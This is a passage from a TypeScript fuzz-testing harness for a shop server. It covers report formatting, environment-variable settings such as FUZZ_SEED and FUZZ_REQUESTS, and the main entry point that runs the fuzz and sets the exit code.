  const entries = Object.entries(values).sort((a, b) => b[1] - a[1] || a[0].localeCompare(b[0]));
  return `${title}: ${entries.map(([key, n]) => `${key} ${n}`).join(', ')}`;
}

function report(result: FuzzResult, options: FuzzOptions, catalogue: Catalogue, onPostgres: boolean): string {
  const seconds = result.durationMs / 1000;
  const lines = [
    `Fuzz of the shop server on ${onPostgres ? 'PostgreSQL' : 'SQLite'}, seed ${options.seed}: ${result.sent} requests in ${seconds.toFixed(1)} s (${Math.round(result.sent / Math.max(seconds, 0.001))}/s), ${catalogue.endpoints.length} endpoints, ${catalogue.admin?.routes.length ?? 0} back-office routes`,
    table('by family', result.byFamily),
    table('back office', result.byAdminRoute),
    table('back-office status', result.adminStatuses),
    table('by kind', result.byKind),
    `${table('status', result.statuses)}; sent again on a fresh connection: ${result.retried}`,
    `RSS start ${mib(result.rss.start)}, peak ${mib(result.rss.peak)}, end ${mib(result.rss.end)} (${result.rss.samples} samples)`,
  ];
  if (result.slow.length) lines.push(`slower than 2 s: ${result.slow.length}${result.slow.length === 10 ? '+' : ''}`, ...result.slow.map((line) => `  ${line}`));
  if (result.passed) lines.push('fuzz passed');
  else {
    lines.push(`fuzz FAILED (replay: FUZZ_SEED=${options.seed} FUZZ_REQUESTS=${options.requests} npm run fuzz, or FUZZ_SEED=${options.seed} FUZZ_ONLY=<#> for one request):`);
    for (const problem of result.problems) lines.push(`  ${problem}`);
  }
  return lines.join('\n');
}

function intSetting(name: string, fallback: number): number {
  const text = (process.env[name] ?? '').trim();
  if (text === '') return fallback;
  if (!/^\d+$/.test(text)) throw new Error(`${name} must be a whole number, not "${text}"`);
  return Number(text);
}

async function main(): Promise<void> {
  const seed = intSetting('FUZZ_SEED', Math.floor(Math.random() * 2 ** 31)) >>> 0;
  const onlyText = (process.env.FUZZ_ONLY ?? '').trim();
  const databaseUrl = (process.env.DATABASE_URL ?? '').trim();
  const result = await runFuzz({
    requests: intSetting('FUZZ_REQUESTS', 20_000),
    seed,
    concurrency: intSetting('FUZZ_CONCURRENCY', 32),
    timeLimitMs: intSetting('FUZZ_TIME_LIMIT', 900) * 1000,
    only: onlyText === '' ? undefined : intSetting('FUZZ_ONLY', 0),
    postgresUrl: databaseUrl === '' ? null : databaseUrl,
    log: (line) => console.log(line),
  });
  console.log(result.report);
  process.exitCode = result.passed ? 0 : 1;
}

if (process.argv[1] && import.meta.url === pathToFileURL(process.argv[1]).href) {
  main().catch((error: unknown) => {
    console.error(`fuzz could not run: ${error instanceof Error ? (error.stack ?? error.message) : String(error)}`);
    process.exitCode = 2;
  });
}
